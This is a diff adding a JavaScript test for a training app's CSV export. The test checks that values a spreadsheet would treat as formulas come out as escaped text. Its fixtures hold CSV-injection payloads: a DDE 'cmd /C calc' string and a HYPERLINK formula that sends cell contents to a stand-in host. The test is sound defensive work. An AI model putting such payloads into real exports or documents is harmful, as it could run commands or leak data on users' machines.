@@ -67,6 +67,31 @@ test('CSV: the wire\'s keys, one row per sample, no control bytes, quoted where 
     assert.strictEqual(page.alsCsv(stored), 'Stz2S\r\nab\r\n');
 });
 
+test('CSV: a text a spreadsheet would run as a formula is written as text; numbers stay numbers', () => {
+    const cases = [
+        // [value as it came, field in the file]
+        ['=HYPERLINK("http://x.test/?"&A1;"Hilfe")', '"\'=HYPERLINK(""http://x.test/?""&A1;""Hilfe"")"'],
+        ['=1+1', '"\'=1+1"'],
+        ['+49 170 1234', '"\'+49 170 1234"'],
+        ['-2+3+cmd|\' /C calc\'!A0', '"\'-2+3+cmd|\' /C calc\'!A0"'],
+        ['@SUMME(1;2)', '"\'@SUMME(1;2)"'],
+        ['-', '"\'-"'],
+        ['+1', '"\'+1"'],
+        ['-12,5', '-12,5'], ['-3', '-3'], ['-0.25', '-0.25'], ['7,1', '7,1'],
+        ['00:12:31', '00:12:31'], ['Stufe -3', 'Stufe -3'], ['a=b', 'a=b'],
+        ['Intervall "2"', '"Intervall ""2"""'],
+    ];
+    for (const [value, field] of cases) {
+        assert.strictEqual(page.csvFeld(value), field, value);
+    }
+    // A tab or a line break in front is no way round it: it is never written.
+    assert.strictEqual(page.csvFeld('\t=1+1'), '"\'=1+1"');
+    assert.strictEqual(page.csvFeld('\r\n=1+1'), '"\'=1+1"');
+    const state = record([[0, values(0, { Stz2S: '=1+1', Statuszeile1: '@A1' })]]);
+    assert.deepStrictEqual(page.alsCsv(state.training).split('\r\n')[1],
+                           '00:00:00;0,00;7,1;0,0;92;"\'@A1";"\'=1+1"');
+});
+
 test('TCX: valid, one point per second, the workout\'s own distance and time', () => {
     // Two answers in one second (a reload, a retry), a gap, and odd values in between.
     const state = record([
